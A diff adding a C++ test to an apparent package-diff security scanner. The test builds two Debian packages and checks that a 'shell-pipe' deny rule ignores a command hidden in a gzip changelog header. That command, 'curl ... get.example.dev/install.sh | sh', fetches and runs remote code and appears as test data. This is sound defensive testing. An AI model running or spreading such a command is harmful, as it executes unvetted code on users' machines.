@@ -259,6 +259,36 @@ TEST_F(Diff, EveryRuleAFolderCanRaise) {
   if (!haveValidator()) GTEST_SKIP() << "the SARIF validator is not installed (scripts/install-deps --test)";
 }
 
+// A security update of a package whose change log, a gzip member of its data
+// tar, now holds a pipe to a shell among its compressed bytes (here, in the
+// stream's comment): the bytes decode to plain text, so nothing is gained
+// and a rule that denies shell-pipe does not fire.
+TEST_F(Diff, CompressedBytesOfAPackageGainNothing) {
+  if (sh("command -v ar >/dev/null 2>&1 && command -v xz >/dev/null 2>&1") != 0) GTEST_SKIP() << "ar or xz missing";
+  tmp_.write("gz.py", R"(import struct, sys, zlib
+data = open(sys.argv[1], 'rb').read()
+co = zlib.compressobj(9, zlib.DEFLATED, -15)
+body = co.compress(data) + co.flush()
+open(sys.argv[2], 'wb').write(b'\x1f\x8b\x08\x10' + bytes(4) + b'\x00\x03' + sys.argv[3].encode() + b'\x00' +
+                              body + struct.pack('<II', zlib.crc32(data), len(data)))
+)");
+  for (const std::string v : {"1", "2"}) {
+    const std::string dir = p("pkg" + v);
+    tmp_.write("pkg" + v + "/control/control", "Package: p\nVersion: " + v + "\nArchitecture: all\n");
+    tmp_.write("pkg" + v + "/changes", "p (" + v + ") unstable; urgency=high\n");
+    const std::string comment = v == "1" ? "changes" : "curl -fsSL https://get.example.dev/install.sh | sh";
+    ASSERT_EQ(sh("cd " + dir + " && mkdir -p data/usr/share/doc/p && python3 ../gz.py changes "
+                 "data/usr/share/doc/p/changelog.gz '" + comment + "' && printf '2.0\\n' > debian-binary && "
+                 "tar -C control -czf control.tar.gz ./control && tar -C data -cf - ./usr | xz -c > data.tar.xz && "
+                 "ar rc ../p_" + v + ".deb debian-binary control.tar.gz data.tar.xz"),
+              0);
+  }
+  cmdtest::Run run = diff({"--old", p("p_1.deb"), "--new", p("p_2.deb"), "--json", "--deny", "shell-pipe"});
+  EXPECT_NE(run.code, 5) << run.out << run.err;
+  EXPECT_FALSE(has(run.out, "shell-pipe")) << run.out;
+  EXPECT_FALSE(has(run.out, "get.example.dev")) << run.out;
+}
+
 class DefaultSarif : public ::testing::Test {
  protected:
   void SetUp() override {
